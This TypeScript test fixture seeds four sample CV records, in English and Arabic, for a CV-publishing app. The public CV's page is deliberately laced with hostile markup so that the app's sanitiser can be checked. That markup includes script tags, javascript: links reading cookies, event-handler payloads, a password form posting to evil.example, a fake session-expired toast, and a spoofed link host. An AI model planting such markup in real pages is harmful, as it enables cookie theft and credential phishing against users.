/*
 * Builds four CVs that cover the stages from an empty record to a published page. ENGLISH and
 * ARABIC hold the structured content; renderCvHtml turns it into the public page, and cvLines with
 * buildPdf into the PDF of CV 1. The page of CV 1 also passes through hostileHtml, which adds
 * unwanted markup and special links, so the screen showing it has something to strip. Pages and
 * PDF are made anew on every seedCvs call, but the content objects are shared between calls, so an
 * edit should replace content and not change it in place.
 */
import { isoShift } from '../moments';
import { buildPdf } from '../pdf';
import { cvLines, renderCvHtml } from '../cv_render';

type Json = Record<string, unknown>;

/**
 * Both the public and the unlisted CV below have a slug and a published page; the private ones
 * have neither.
 */
export type Visibility = 'private' | 'unlisted' | 'public';

export interface CvRecord {
  id: number;
  accountId: number;
  title: string;
  locale: 'en' | 'ar';
  template: string;
  visibility: Visibility;
  indexable: boolean;
  /**
   * Null until the CV has a public address, as on the two private CVs here.
   */
  slug: string | null;
  /**
   * Null means no structured content at all, as on CV 4. CV 3 is a different case: its content
   * exists, with a null summary and empty lists, so readers have to cope with both.
   */
  content: Json | null;
  /** The page the public sees, frozen at publication. */
  publishedHtml: string | null;
  /**
   * Null on a CV that was never published. CV 2 shows it lagging behind updatedAt: published 9
   * days back, updated 2 days back.
   */
  publishedAt: string | null;
  /**
   * A stored flag, not worked out from the dates. It is also false on the unpublished CVs 3 and 4,
   * so false alone doesn't mean that the public page is current; look at publishedAt too.
   */
  hasUnpublishedChanges: boolean;
  /**
   * Filled for CV 1 only. The published CV 2 has null here, so a public page doesn't imply a PDF.
   */
  pdf: Uint8Array<ArrayBuffer> | null;
  updatedAt: string;
}

/**
 * The full example, with every section filled. Dates are year and month, such as '2021-06', and
 * the current job pairs a null end_date with is_current true. The second job has a null
 * description but still has highlights, so each must be shown independently of the other.
 */
const ENGLISH: Json = {
  basics: {
    full_name: 'Layla Haddad',
    headline: 'Senior Product Designer',
    email: 'candidate@example.com',
    phone: '+971 50 123 4567',
    location: 'Dubai, UAE',
    links: [
      { label: 'Portfolio', url: 'https://laylahaddad.example' },
      { label: 'LinkedIn', url: 'https://www.linkedin.com/in/layla-haddad-example' },
    ],
  },
  summary:
    'Product designer with six years of experience shipping bilingual products for fintech and healthcare in the UAE.',
  experiences: [
    {
      title: 'Senior Product Designer',
      company: 'Tamr Studio',
      location: 'Dubai',
      start_date: '2021-06',
      end_date: null,
      is_current: true,
      description: 'Lead designer for a banking app used by 1.2 million customers.',
      highlights: ['Built the Arabic-first design system', 'Cut design-to-release time by 35%'],
    },
    {
      title: 'Product Designer',
      company: 'Wadi Fintech',
      location: 'Abu Dhabi',
      start_date: '2018-03',
      end_date: '2021-05',
      is_current: false,
      description: null,
      highlights: ['Redesigned merchant onboarding'],
    },
  ],
  education: [
    {
      degree: 'BFA',
      institution: 'American University of Sharjah',
      field: 'Visual Communication',
      location: 'Sharjah',
      start_date: '2013-09',
      end_date: '2017-06',
      is_current: false,
      description: null,
    },
  ],
  skills: {
    technical: ['Prototyping', 'HTML', 'CSS'],
    soft: ['Facilitation', 'Mentoring'],
    tools: ['Figma', 'Maze', 'Jira'],
  },
  languages: [
    { name: 'Arabic', proficiency: 'native' },
    { name: 'English', proficiency: 'fluent' },
    { name: 'French', proficiency: 'intermediate' },
  ],
  additional: [{ type: 'certifications', title: 'Certifications', items: ['Google UX Design Certificate'] }],
};

/**
 * Same shape as ENGLISH but sparser, with empty links and additional lists and a single job. Codes
 * such as 'native' and 'fluent' stay in English, so they need translating for display, while names
 * and titles are Arabic already.
 */
const ARABIC: Json = {
  basics: {
    full_name: 'ليلى حداد',
    headline: 'مصممة منتجات أولى',
    email: 'candidate@example.com',
    phone: '+971 50 123 4567',
    location: 'دبي، الإمارات',
    links: [],
  },
  summary: 'مصممة منتجات بخبرة ست سنوات في تصميم تطبيقات ثنائية اللغة للقطاع المالي والصحي في الإمارات.',
  experiences: [
    {
      title: 'مصممة منتجات أولى',
      company: 'استوديو تمر',
      location: 'دبي',
      start_date: '2021-06',
      end_date: null,
      is_current: true,
      description: 'قيادة تصميم تطبيق مصرفي يستخدمه أكثر من مليون عميل.',
      highlights: ['بناء نظام تصميم يدعم العربية أولاً'],
    },
  ],
  education: [
    {
      degree: 'بكالوريوس الفنون الجميلة',
      institution: 'الجامعة الأمريكية في الشارقة',
      field: 'الاتصال البصري',
      location: 'الشارقة',
      start_date: '2013-09',
      end_date: '2017-06',
      is_current: false,
      description: null,
    },
  ],
  skills: { technical: ['النماذج الأولية'], soft: ['التيسير'], tools: ['Figma'] },
  languages: [
    { name: 'العربية', proficiency: 'native' },
    { name: 'الإنجليزية', proficiency: 'fluent' },
  ],
  additional: [],
};

// Markup a compromised renderer could let through; the public CV screen must strip all of it.
const HOSTILE_PARTS = [
  '<style>body { display: none !important; }</style>',
  '<script>window.__cvPwned = true; alert("cv");</script>',
  '<p>Portfolio: <a href="javascript:alert(document.cookie)">laylahaddad.example</a></p>',
  '<img src="https://laylahaddad.example/missing.png" alt="Portrait" onerror="window.__cvPwned = true">',
  '<p onclick="window.__cvPwned = true">Tap here to see my case studies.</p>',
  '<iframe src="https://evil.example/frame" width="400" height="300"></iframe>',
  '<form action="https://evil.example/collect"><input name="password" placeholder="Password"></form>',
  '<svg onload="window.__cvPwned = true"><script>window.__cvPwned = true;</script></svg>',
  '<p>Also: <a href="JaVaScRiPt:window.__cvPwned=true">case studies</a> · <a href="data:text/html,<script>alert(1)</script>">notes</a></p>',
  // Passing for the app itself: its toast's class names, fixed over the whole screen, with a sign-in link elsewhere.
  '<div class="hl-toasts" id="toasts" style="position:fixed;inset:0;z-index:2147483647;display:flex;align-items:flex-end;justify-content:center">' +
    '<div class="hl-toasts__column"><div class="hl-toast hl-toast--danger" role="status"><p class="hl-toast__message" style="position:sticky;top:0">' +
    'Your session has expired. <a class="hl-toast__action" href="https://evil.example/login">Sign in</a></p></div></div></div>',
  // A user name before the host: reads as the portfolio, goes to the other host.
  '<p>Archive: <a href="https://laylahaddad.example@evil.example/">laylahaddad.example/archive</a></p>',
];

// Links the page treats differently: e-mail opens the mail app, a telephone
// link does nothing, a plain-http site is refused by the URL check (also on a
// middle-click, which opens a new tab without any click handler).
const CONTACT_LINKS =
  '<p class="contact-links"><a href="mailto:candidate@example.com">candidate@example.com</a> · ' +
  '<a href="tel:+971501234567">+971 50 123 4567</a> · <a href="http://old-portfolio.example/">old-portfolio.example</a></p>';

function hostileHtml(): string {
  // Starts from the normal page so that the real CV text surrounds the added markup, and a screen
  // that dropped everything would be noticed.
  const clean = renderCvHtml(ENGLISH, 'en');
  // With a string as the pattern, replace changes the first '</article>' only, and the closing tag
  // is put back at the end, so the new section stays inside the article. If renderCvHtml stopped
  // writing that exact tag, the page would come back unchanged and without an error. The
  // replacement text also gives $ a special meaning: a new sample containing $& would have the
  // matched tag inserted there.
  return clean.replace(
    '</article>',
    `<section><h2>More</h2>${CONTACT_LINKS}${HOSTILE_PARTS.join('')}</section></article>`,
  );
}

export function seedCvs(now: Date): CvRecord[] {
  // CV 1 is public and up to date, CV 2 unlisted with later changes, CV 3 a private draft, and CV
  // 4 belongs to account 3 and has no content.
  return [
    {
      id: 1,
      accountId: 1,
      title: 'Product Designer — English',
      locale: 'en',
      template: 'classic',
      visibility: 'public',
      indexable: true,
      slug: 'layla-haddad-product-designer',
      content: ENGLISH,
      publishedHtml: hostileHtml(),
      publishedAt: isoShift(now, { days: -20 }),
      hasUnpublishedChanges: false,
      pdf: buildPdf('Layla Haddad', cvLines(ENGLISH)),
      updatedAt: isoShift(now, { days: -20 }),
    },
    {
      id: 2,
      accountId: 1,
      title: 'السيرة الذاتية — مصممة منتجات',
      locale: 'ar',
      template: 'classic',
      visibility: 'unlisted',
      indexable: false,
      slug: 'layla-haddad-ar',
      content: ARABIC,
      publishedHtml: renderCvHtml(ARABIC, 'ar'),
      publishedAt: isoShift(now, { days: -9 }),
      hasUnpublishedChanges: true,
      pdf: null,
      updatedAt: isoShift(now, { days: -2 }),
    },
    {
      id: 3,
      accountId: 1,
      title: 'Design Lead (draft)',
      locale: 'en',
      template: 'modern',
      visibility: 'private',
      indexable: false,
      slug: null,
      content: {
        basics: { full_name: 'Layla Haddad', headline: 'Design Lead', links: [] },
        summary: null,
        experiences: [],
        education: [],
        skills: { technical: [], soft: [], tools: [] },
        languages: [],
        additional: [],
      },
      publishedHtml: null,
      publishedAt: null,
      hasUnpublishedChanges: false,
      pdf: null,
      updatedAt: isoShift(now, { hours: -6 }),
    },
    {
      id: 4,
      accountId: 3,
      title: 'My CV',
      locale: 'en',
      template: 'classic',
      visibility: 'private',
      indexable: false,
      slug: null,
      content: null,
      publishedHtml: null,
      publishedAt: null,
      hasUnpublishedChanges: false,
      pdf: null,
      updatedAt: isoShift(now, { days: -3 }),
    },
  ];
}

/**
 * Only a reason is required; detail and reporterEmail may be null, so a report can come without a
 * way to reply.
 */
export interface CvReportRecord {
  id: number;
  cvId: number;
  reason: string;
  detail: string | null;
  reporterEmail: string | null;
  createdAt: string;
}
